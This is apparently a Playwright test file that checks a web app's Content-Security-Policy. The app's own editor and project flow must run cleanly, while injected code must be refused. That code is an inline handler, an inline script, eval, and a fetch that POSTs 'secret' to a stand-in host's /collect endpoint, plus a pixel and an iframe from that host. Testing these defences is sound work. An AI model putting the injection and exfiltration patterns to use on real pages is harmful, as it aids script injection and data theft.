// The built app's Content-Security-Policy in Chromium: the app's own pages, Ionic and the code
// editor run under it without a single refusal, and script or requests slipped into the page are
// refused.
import { chromium, type Browser, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startAppPreview, chromiumArgs, type AppPreview } from '../dev/app_preview';
import { startCloudStandIn, type CloudStandIn } from '../dev/cloud';
import { enUS as t } from '../src/tool/strings_en_us';

let cloud: CloudStandIn;
let app: AppPreview;
let browser: Browser;

beforeAll(async () => {
  cloud = await startCloudStandIn();
  app = await startAppPreview({ cloudOrigin: cloud.origin, terminalOrigin: cloud.terminalOrigin });
  browser = await chromium.launch({ executablePath: '/usr/bin/chromium', args: chromiumArgs });
});

afterAll(async () => {
  await browser?.close();
  await app?.close();
  await cloud?.close();
});

interface Violation {
  readonly directive: string;
  readonly blocked: string;
}

/** Collects every refusal the page's documents report, from the first script on. */
async function watchedPage(): Promise<{ page: Page; violations: () => Promise<Violation[]>; refusals: string[] }> {
  const page = await browser.newPage({ viewport: { width: 390, height: 844 } });
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { cspViolations: typeof seen }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }));
  });
  // Refusals in workers and frames reach the console only.
  const refusals: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) refusals.push(message.text());
  });
  const violations = () => page.evaluate(() => (window as unknown as { cspViolations: Violation[] }).cspViolations.slice());
  return { page, violations, refusals };
}

/** Slips in an inline handler, an inline script and eval, each run from a task of the page's own. */
function inject(): Promise<{ handler: boolean; script: boolean; evaluated: string }> {
  const marks = window as unknown as Record<string, boolean | undefined>;
  return new Promise((resolve) => {
    setTimeout(() => {
      const target = document.createElement('div');
      target.setAttribute('onclick', 'window.injectedHandlerRan = true');
      document.body.append(target);
      target.click();
      target.remove();

      const script = document.createElement('script');
      script.textContent = 'window.injectedScriptRan = true';
      document.head.append(script);
      script.remove();

      let evaluated: string;
      try {
        evaluated = String((0, eval)('6 * 7'));
      } catch (error) {
        evaluated = error instanceof Error ? error.name : String(error);
      }
      resolve({ handler: marks['injectedHandlerRan'] === true, script: marks['injectedScriptRan'] === true, evaluated });
    });
  });
}

describe('the Content-Security-Policy of the built app', () => {
  it('is in the page before any script', async () => {
    const html = await (await fetch(app.url)).text();
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? '';
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
    expect(policy).toContain("script-src 'self';");
    expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);
  });

  it('lets consent, a new project and the code editor run without a refusal', async () => {
    const { page, violations, refusals } = await watchedPage();
    const problems: string[] = [];
    page.on('pageerror', (error) => problems.push(error.message));
    await page.goto(app.url);

    // The privacy page in its frame, then the first project.
    await page.getByRole('button', { name: t.agree, exact: true }).click();
    const name = page.getByRole('textbox', { name: t.projectName });
    await name.fill('Policy');
    await page.getByRole('textbox', { name: t.verificationCode }).fill('482916');
    await page.getByRole('button', { name: t.create, exact: true }).click();
    await name.waitFor({ state: 'detached' });

    // The code step: CodeMirror's own styles apply and typing edits the file.
    await page.getByRole('navigation').getByRole('button', { name: t.code, exact: true }).click();
    const editor = page.getByRole('textbox', { name: 'main.py', exact: true });
    await editor.click();
    await page.keyboard.press('Control+End');
    await page.keyboard.type('\nprint("under the policy")');
    await expect.poll(() => editor.textContent()).toContain('print("under the policy")');
    expect(await editor.evaluate((element) => getComputedStyle(element).whiteSpace)).not.toBe('normal');
    // The highlighting, computed off the main thread, colours the new line.
    await expect
      .poll(() => editor.evaluate((element) => [...element.querySelectorAll('span')].some((span) => span.textContent === '"under the policy"' && getComputedStyle(span).color !== getComputedStyle(element).color)))
      .toBe(true);

    expect(await violations()).toEqual([]);
    expect(refusals).toEqual([]);
    expect(problems).toEqual([]);
    await page.close();
  });

  it('refuses an injected handler, inline script, eval, and requests, pictures and frames elsewhere', async () => {
    // Without a policy the same injection runs, so the refusals below are the policy's doing.
    const bare = await browser.newPage();
    await bare.setContent('<!doctype html><title>no policy</title>');
    expect(await bare.evaluate(inject)).toEqual({ handler: true, script: true, evaluated: '42' });
    await bare.close();

    const { page, violations } = await watchedPage();
    await page.goto(app.url);
    await page.getByRole('button', { name: t.agree, exact: true }).waitFor();
    expect(await page.evaluate(inject)).toEqual({ handler: false, script: false, evaluated: 'EvalError' });

    // Another loopback address stands for any other host; the policy refuses before any traffic.
    const elsewhere = 'http://127.0.0.2:9';
    const fetched = await page.evaluate((base) => fetch(`${base}/collect`, { method: 'POST', body: 'secret' }).then(() => 'sent', (error: unknown) => String(error)), elsewhere);
    expect(fetched).toContain('TypeError');
    await page.evaluate((base) => {
      new Image().src = `${base}/pixel.png`;
      const frame = document.createElement('iframe');
      frame.src = `${base}/frame.html`;
      document.body.append(frame);
    }, elsewhere);

    await expect
      .poll(async () => (await violations()).map((violation) => violation.directive).sort())
      .toEqual(['connect-src', 'frame-src', 'img-src', 'script-src', 'script-src-attr', 'script-src-elem']);
    const blocked = new Map((await violations()).map((violation) => [violation.directive, violation.blocked]));
    expect(blocked.get('script-src')).toBe('eval');
    expect(blocked.get('connect-src')).toBe(`${elsewhere}/collect`);
    await page.close();
  });
});
